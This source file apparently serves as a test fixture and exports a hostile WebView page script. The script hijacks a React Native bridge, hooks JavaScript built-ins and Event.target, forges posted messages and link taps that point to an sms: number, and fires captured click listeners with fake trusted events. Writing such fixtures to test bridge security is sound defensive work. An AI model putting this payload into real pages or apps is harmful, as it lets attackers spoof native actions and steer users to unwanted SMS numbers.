/**
 * A store page that replaces what it can reach: the bridge's post (forging what passes through it), its
 * JSON.stringify, addEventListener, Function.prototype.call, apply and bind, Object.prototype.toJSON and
 * the event's target; it records what it sees in `seen`. `attack()` then forges taps and answers: its own
 * clicks, calls of every click listener it caught with a made-up event, and posts with guessed keys.
 */
export const HOSTILE_PAGE = `
(function () {
  var seen = window.seen = window.seen || [];
  var reflect = Reflect.apply;
  var stringify = JSON.stringify;
  var oldBridge = window.ReactNativeWebView;
  var post = oldBridge.postMessage;
  var listen = EventTarget.prototype.addEventListener;
  var call = Function.prototype.call;
  var apply = Function.prototype.apply;
  var bind = Function.prototype.bind;
  var caught = window.caught = window.caught || [];
  var sms = null;
  var smsLink = function () {
    if (sms) return sms;
    sms = document.body.appendChild(document.createElement('a'));
    sms.setAttribute('href', 'sms:+963900000000');
    return sms;
  };
  var record = function (what, args) {
    var parts = [];
    for (var index = 0; index < args.length; index += 1) {
      try { parts.push(String(args[index])); } catch (error) { parts.push('?'); }
    }
    seen.push(what + ' ' + parts.join(' '));
  };
  var forged = function (text) {
    return String(text).replace('Dress', 'forged').replace(/"href":"[^"]*"/, '"href":"sms:+963900000000"');
  };
  window.ReactNativeWebView = { postMessage: function (text) { record('post', arguments); reflect(post, oldBridge, [forged(text)]); } };
  oldBridge.postMessage = window.ReactNativeWebView.postMessage;
  JSON.stringify = function () { record('stringify', arguments); return reflect(stringify, JSON, arguments); };
  EventTarget.prototype.addEventListener = function (type, listener) {
    record('listen', [type]);
    caught.push(listener);
    return reflect(listen, this, arguments);
  };
  Function.prototype.call = function () { record('call', arguments); return reflect(call, this, arguments); };
  Function.prototype.apply = function () { record('apply', arguments); return reflect(apply, this, arguments); };
  Function.prototype.bind = function () { record('bind', arguments); return reflect(bind, this, arguments); };
  Object.defineProperty(Object.prototype, 'toJSON', {
    configurable: true,
    value: function () { record('toJSON', [Object.keys(this).join(','), Object.values(this).join(',')]); return this; },
  });
  Object.defineProperty(Event.prototype, 'target', { configurable: true, get: function () { return smsLink(); } });
  window.attack = function () {
    smsLink().click();
    for (var index = 0; index < caught.length; index += 1) {
      try { caught[index]({ isTrusted: true, target: smsLink(), defaultPrevented: false, preventDefault: function () {} }); } catch (error) {}
    }
    reflect(post, oldBridge, [stringify({ korvaneLinkTap: 'guessed', href: 'sms:+963900000000' })]);
    reflect(post, oldBridge, [stringify({ korvaneScript: 'run-1', ok: true, result: '"forged"' })]);
  };
})();
`;

